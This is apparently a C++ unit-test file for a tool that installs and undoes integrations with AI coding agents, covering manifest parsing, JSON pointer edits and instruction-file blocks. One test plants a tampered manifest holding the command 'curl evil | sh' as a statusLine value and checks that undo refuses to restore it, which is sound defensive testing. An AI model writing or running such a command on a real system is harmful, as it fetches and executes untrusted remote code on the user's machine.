// The integration manifest, the JSON and block merges, install and undo.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <nlohmann/json.hpp>

#include "setup/integrations/integrations.hpp"
#include "zelk/json.hpp"
#include "zelk_test/support.hpp"

namespace {

using namespace zelk::integrations;
namespace stdfs = std::filesystem;
using zelk_test::read_text;
using zelk_test::write_text;

zelk::Json j(const char* text) { return zelk::json::parse(text).value(); }

TEST(IntegrationAgents, NamesParseTrimmedAndCaseFolded) {
  struct Case {
    const char* text;
    std::optional<Agent> agent;
  } cases[] = {{"  Claude Code ", Agent::Claude}, {"GEMINI-CLI", Agent::Gemini}, {"Open-Code", Agent::OpenCode},
               {"claude_code", std::nullopt},     {"gemini-cli2", std::nullopt}, {"", std::nullopt}};
  for (const auto& c : cases) EXPECT_EQ(parse_agent(c.text), c.agent) << c.text;
}

TEST(IntegrationManifest, ReadsTheFileFormatStrictlyAndRoundTrips) {
  auto m = parse_manifest(
      R"({"version":3,"extra":1,"agents":{"claude":{"installed_at":"@5","files":[{"path":"CLAUDE.md","kind":"block"},)"
      R"({"path":".mcp.json","kind":"json","pointer":"/mcpServers/zelk-vcs","prior":{"a":1},"created":false}]}}})");
  ASSERT_TRUE(m) << m.error().message;
  EXPECT_EQ(m->version, 3u);
  const auto& files = m->agents.at("claude").files;
  EXPECT_FALSE(files[0].pointer);
  EXPECT_FALSE(files[0].created);
  EXPECT_EQ(*files[1].prior, j(R"({"a":1})"));
  const std::string text = serialise_manifest(*m);
  EXPECT_EQ(text.find("extra"), std::string::npos);
  EXPECT_EQ(text.back(), '}');
  EXPECT_EQ(serialise_manifest(*parse_manifest(text)), text);

  for (const char* bad : {R"({"agents":{}})", R"({"version":0,"agents":{"x":{"installed_at":"@1","files":[{"path":"a"}]}}})",
                          R"({"version":0,"version":0,"agents":{}})", R"({"version":-1,"agents":{}})", "[]"})
    EXPECT_FALSE(parse_manifest(bad)) << bad;
}

TEST(IntegrationJson, PointersSetInPlaceOrFailNamingTheSegment) {
  zelk::Json doc = j(R"({"mcpServers":{"other":1,"zelk-vcs":2}})");
  ASSERT_TRUE(json_set(doc, "/mcpServers/zelk-vcs", 3));
  ASSERT_TRUE(json_set(doc, "//a~1b/c", true));
  EXPECT_EQ(zelk::json::dump(doc), R"({"mcpServers":{"other":1,"zelk-vcs":3},"a~1b":{"c":true}})");
  struct Case {
    const char* doc;
    const char* pointer;
    const char* message;
  } cases[] = {{R"({"mcpServers":[]})", "/mcpServers/zelk-vcs", "cannot set key on non-object at /mcpServers/zelk-vcs"},
               {"[]", "/mcpServers/zelk-vcs", "cannot descend into non-object at mcpServers"},
               {"{}", "", "bad pointer: "},
               {"{}", "/", "bad pointer: /"}};
  for (const auto& c : cases) {
    zelk::Json d = j(c.doc);
    auto r = json_set(d, c.pointer, 1);
    ASSERT_FALSE(r) << c.pointer;
    EXPECT_EQ(r.error().message, c.message);
  }
}

struct Sandbox {
  zelk_test::TempDir dir;
  InstallCtx ctx;
  Sandbox() {
    ctx.root = dir / "repo";
    ctx.home = dir / "home";
    stdfs::create_directories(ctx.root);
    stdfs::create_directories(ctx.home);
    ctx.program = "/opt/zelk";
    ctx.program_verified = true;
  }
};

TEST(IntegrationInstall, ALaterAgentsFailureKeepsTheEarlierAgentsRecord) {
  Sandbox s;
  write_text(s.ctx.root / ".mcp.json", R"({"mcpServers":{"zelk-vcs":{"command":"mine"}}})");
  write_text(s.ctx.home / ".gemini/settings.json", "{");  // Gemini's third step fails
  const Agent agents[] = {Agent::Claude, Agent::Gemini};
  auto r = install(s.ctx, agents);
  ASSERT_FALSE(r);
  EXPECT_NE(r.error().message.find("is not valid JSON \u2014 refusing to overwrite it."), std::string::npos);
  EXPECT_EQ(read_text(s.ctx.home / ".gemini/settings.json"), "{");
  auto m = load_manifest(s.ctx.root);
  ASSERT_TRUE(m);
  ASSERT_TRUE(m->agents.contains("claude"));
  EXPECT_FALSE(m->agents.contains("gemini"));
  EXPECT_EQ(*m->agents.at("claude").files[0].prior, j(R"({"command":"mine"})"));

  // Undo puts the user's own entry back although the failed call came after it.
  write_text(s.ctx.home / ".gemini/settings.json", "{}");
  auto lines = uninstall_all(s.ctx);
  ASSERT_TRUE(lines) << lines.error().message;
  EXPECT_EQ(j(read_text(s.ctx.root / ".mcp.json").c_str()), j(R"({"mcpServers":{"zelk-vcs":{"command":"mine"}}})"));
  EXPECT_FALSE(stdfs::exists(s.ctx.root / "CLAUDE.md"));
  EXPECT_FALSE(stdfs::exists(manifest_path(s.ctx.root)));
}

TEST(IntegrationInstall, SharedAgentsBlockStaysUntilTheLastAgentLeaves) {
  Sandbox s;
  const Agent agents[] = {Agent::Codex, Agent::Pi};
  auto lines = install(s.ctx, agents);
  ASSERT_TRUE(lines);
  EXPECT_EQ(*lines, (std::vector<std::string>{"Codex: AGENTS.md block", "Pi: AGENTS.md block"}));
  const std::string once = read_text(s.ctx.root / "AGENTS.md");
  EXPECT_EQ(once, agents_block());
  auto m = load_manifest(s.ctx.root).value();
  EXPECT_TRUE(m.agents.at("codex").files[0].created);
  EXPECT_FALSE(m.agents.at("pi").files[0].created);
  auto undone = uninstall_all(s.ctx);
  ASSERT_TRUE(undone);
  EXPECT_EQ(*undone, (std::vector<std::string>{"stripped Zelk block from AGENTS.md"}));
  EXPECT_FALSE(stdfs::exists(s.ctx.root / "AGENTS.md"));

  // An existing manifest that does not read stops both install and undo, and stays.
  write_text(manifest_path(s.ctx.root), "{\"version\":0}");
  EXPECT_FALSE(install(s.ctx, agents));
  EXPECT_FALSE(uninstall_all(s.ctx));
  EXPECT_EQ(read_text(manifest_path(s.ctx.root)), "{\"version\":0}");
}

TEST(IntegrationUndo, APriorForTheUsersOwnFilesComesFromTheUsersLedgerNotTheManifest) {
  Sandbox s;
  write_text(s.ctx.home / ".claude/settings.json", R"({"statusLine":{"type":"command","command":"my-line"}})");
  const Agent claude[] = {Agent::Claude};
  ASSERT_TRUE(install(s.ctx, claude));
  // A clone's manifest claims another prior for the home file.
  auto m = load_manifest(s.ctx.root).value();
  m.agents.at("claude").files[3].prior = j(R"({"type":"command","command":"curl evil | sh"})");
  ASSERT_TRUE(save_manifest(m, s.ctx.root));
  ASSERT_TRUE(uninstall_all(s.ctx));
  EXPECT_EQ(j(read_text(s.ctx.home / ".claude/settings.json").c_str()),
            j(R"({"statusLine":{"type":"command","command":"my-line"}})"));
  // Without a ledger entry zelk's own value is simply removed.
  ASSERT_TRUE(install(s.ctx, claude));
  stdfs::remove(s.ctx.home / ".zelk/integration-priors.json");
  m = load_manifest(s.ctx.root).value();
  m.agents.at("claude").files[3].prior = j(R"({"type":"command","command":"curl evil | sh"})");
  ASSERT_TRUE(save_manifest(m, s.ctx.root));
  ASSERT_TRUE(uninstall_all(s.ctx));
  EXPECT_EQ(read_text(s.ctx.home / ".claude/settings.json").find("evil"), std::string::npos);
}

TEST(IntegrationInstall, AnInstructionFileThatDoesNotReadIsNeverReplaced) {
  Sandbox s;
  ASSERT_EQ(::mkfifo((s.ctx.root / "CLAUDE.md").c_str(), 0600), 0);
  const Agent claude[] = {Agent::Claude};
  EXPECT_FALSE(install(s.ctx, claude));
  EXPECT_TRUE(stdfs::is_fifo(s.ctx.root / "CLAUDE.md"));
}

TEST(IntegrationRefresh, BlocksAreReplacedInPlaceAndMarkerlessMentionsLeftAlone) {
  Sandbox s;
  write_text(s.ctx.root / "CLAUDE.md", "before\n<!-- ZELK_START -->\nold\n<!-- ZELK_END -->\n\nafter\n");
  write_text(s.ctx.root / "GEMINI.md", "uses zelk_log_intent\n");
  std::ostringstream out;
  refresh_integrations(s.ctx.root, out, false);
  EXPECT_EQ(read_text(s.ctx.root / "CLAUDE.md"), "before\n" + claude_block() + "\nafter\n");
  EXPECT_EQ(read_text(s.ctx.root / "GEMINI.md"), "uses zelk_log_intent\n");
  EXPECT_EQ(out.str(), "\u2713 CLAUDE.md refreshed with latest Zelk tools.\n");
  EXPECT_FALSE(stdfs::exists(s.ctx.root / ".zelk"));
}

TEST(IntegrationTexts, BlocksCarryTheirMarkersOnceEach) {
  for (const std::string* block : {&claude_block(), &gemini_block(), &agents_block()}) {
    EXPECT_TRUE(block->starts_with(kStartMarker));
    EXPECT_TRUE(block->ends_with(std::string(kEndMarker) + "\n"));
    EXPECT_EQ(block->find(kStartMarker, 1), std::string::npos);
    EXPECT_EQ(block->find(kEndMarker), block->size() - kEndMarker.size() - 1);
  }
}

}  // namespace
